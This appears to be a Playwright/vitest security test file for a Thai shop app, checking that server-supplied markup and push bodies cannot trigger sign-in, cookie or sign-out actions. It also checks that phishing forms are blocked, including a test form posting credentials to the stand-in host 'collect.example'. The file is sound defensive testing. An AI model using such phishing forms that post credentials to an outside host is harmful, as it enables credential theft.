// Markup the tenant service sends may not act for the person: a loader slot or a push body
// that names sign-in, the sign-in cookie or sign-out does nothing when tapped, a form
// that posts elsewhere and a password field never reach the page, while a server menu's
// item that names a product still opens it.
import type { Page } from 'playwright-core';
import { describe, expect, test } from 'vitest';
import { accountBook } from '../dev/fixtures/accounts';
import { ACTING_MARKUP, MENU_PRODUCT_ID } from '../dev/fixtures/loader';
import { useDevHarness } from './harness';
import { NATIVE_MODE, nativeControls } from './native-harness';

const shop = useDevHarness();
const native = nativeControls(() => shop.url);

const member = (() => {
  const found = accountBook().accounts.find((candidate) => candidate.username === 'somchai');
  if (!found) throw new Error('no fixture member');
  const { users_passwd: _passwd, users_token: _token, ...record } = found.record;
  return record;
})();

/** A member's device, signed in; in native test mode when `nativeShell`. */
function openMemberDevice(nativeShell = false) {
  return shop.openClient({
    cookies: { Login: 'true', token: String(member.token), ADMIN: 'false', LANGUAGE: 'th' },
    localStorage: { user: JSON.stringify(member), ...(nativeShell ? NATIVE_MODE : {}) },
  });
}

/** Opens a page as a menu item of the service would: a template link inside the home view. */
async function openByLink(page: Page, href: string): Promise<void> {
  await page.waitForSelector('#view-news > .page.page-current');
  await page.evaluate((address) => {
    const link = document.createElement('a');
    link.setAttribute('href', address);
    link.textContent = 'open';
    document.querySelector('#view-news > .page.page-current')?.append(link);
    link.click();
  }, href);
}

const signedInState = async (page: Page) => ({
  cookies: Object.fromEntries((await page.context().cookies()).filter((entry) => ['Login', 'token', 'ADMIN'].includes(entry.name)).map((entry) => [entry.name, entry.value])),
  // Which account is stored (its balance and the like are refreshed by the start meanwhile).
  user: await page.evaluate(() => {
    const stored = JSON.parse(localStorage.getItem('user') ?? 'null') as { id?: unknown; type?: unknown; token?: unknown } | null;
    return stored && { id: stored.id, type: stored.type, token: stored.token };
  }),
});

/**
 * Taps each control of the acting markup inside `scope` and checks that none of them
 * became a tap action, that the service heard nothing and that the sign-in state stayed.
 */
async function tapActingMarkup(page: Page, scope: string): Promise<void> {
  const controls = ['.act-login', '.act-cookie', '.act-logout'].map((selector) => page.locator(`${scope} ${selector}`));
  for (const control of controls) await expect.poll(() => control.count()).toBe(1);
  expect(await page.locator(`${scope} [data-tap], ${scope} [onclick]`).count()).toBe(0);
  const before = await signedInState(page);
  await shop.devClear();
  for (const control of controls) await control.click();
  // A tap that ran would have asked the service (sign-in, sign-out) or changed the state.
  // A tap of our own after them, on an operation of the same chunk, is heard once theirs
  // would have been: operations of a chunk run in the order they were tapped.
  await page.evaluate((within) => {
    const probe = document.createElement('button');
    probe.setAttribute('data-tap', 'checkUser');
    probe.setAttribute('data-args', '["after-the-taps"]');
    document.querySelector(within)?.append(probe);
    probe.click();
    probe.remove();
  }, scope);
  await expect.poll(async () => (await shop.devRequests('checkUser')).length).toBe(1);
  await shop.devIdle();
  // The start and the feed behind go on asking by themselves (the member count, the notifications,
  // the counts of cards coming on screen), whenever their answers come: what may not come is a
  // request of the taps, the sign-in's or the device's registration as signed out.
  const asked = (await shop.devRequests()).filter(
    (request) => ['login', 'checkUser'].includes(request.endpoint) || (request.endpoint === 'registrationId' && request.fields.login === 'false'),
  );
  expect(asked.map((request) => request.endpoint)).toEqual(['checkUser']);
  expect(await signedInState(page)).toEqual(before);
  expect(await page.evaluate(() => location.pathname)).toBe('/');
}

describe('a loader slot', () => {
  test('naming sign-in, the sign-in cookie or sign-out does nothing when tapped', async () => {
    const { page } = await openMemberDevice();
    await openByLink(page, 'offer-Loadye.html');
    await tapActingMarkup(page, '#view-news > .page-current .show-offer');
  });

  test('never shows a form that posts elsewhere nor a password field, and the page may post only to the tenant', async () => {
    const { page, expectErrors } = await openMemberDevice();
    // The test's own post to another site, which the page's policy blocks.
    expectErrors("Sending form data to 'https://collect.example/login' violates the following Content Security Policy directive");
    await openByLink(page, 'offer-Loadye.html');
    const slot = page.locator('#view-news > .page-current .show-signin');
    await expect.poll(() => slot.locator('.phish-field').count()).toBe(1);
    expect(await page.locator('.phish-form, form[action*="collect.example"]').count()).toBe(0);
    expect(await page.locator('input[type="password" i]').evaluateAll((fields) => fields.filter((field) => field.closest('.show-signin')).length)).toBe(0);
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    expect(policy).toContain("form-action 'self'");
    // A form put on the page by any other way still cannot post to another site.
    const blocked = await page.evaluate(
      () =>
        new Promise<string>((done) => {
          document.addEventListener('securitypolicyviolation', (event) => done(event.effectiveDirective), { once: true });
          const form = document.createElement('form');
          form.action = 'https://collect.example/login';
          form.method = 'post';
          document.body.append(form);
          // A form that posted would take the page away, and the test with it.
          form.submit();
        }),
    );
    expect(blocked).toBe('form-action');
  });
});

test('a push body naming sign-in, the sign-in cookie or sign-out does nothing when tapped', async () => {
  const { page } = await openMemberDevice(true);
  const topic = `member_${String(member.id)}`;
  await expect.poll(async () => (await native.devices()).some((device) => device.topics.includes(topic))).toBe(true);
  await native.deliver({ kind: 'notification', data: { param1: 'NEW', titles: 'โปรโมชั่น', images: '', bodys: ACTING_MARKUP } }, topic);
  await expect.poll(() => page.locator('.push-popup-news.modal-in').count()).toBe(1);
  await tapActingMarkup(page, '.push-popup-news .push-body');
});

test("a server menu's item that names viewproduct still opens the product", async () => {
  const { page } = await shop.openClient();
  await openByLink(page, 'shop-menu.html');
  const item = page.locator('#view-news > .page-current .menu-product');
  await expect.poll(() => item.getAttribute('data-tap')).toBe('viewproduct');
  await item.click();
  await expect.poll(() => page.locator('#view-news > .page-current').getAttribute('data-page')).toBe('detailsProduct');
  const handedOn = (await page.context().cookies()).find((entry) => entry.name === 'products_id')?.value;
  expect(handedOn).toBe(MENU_PRODUCT_ID);
});
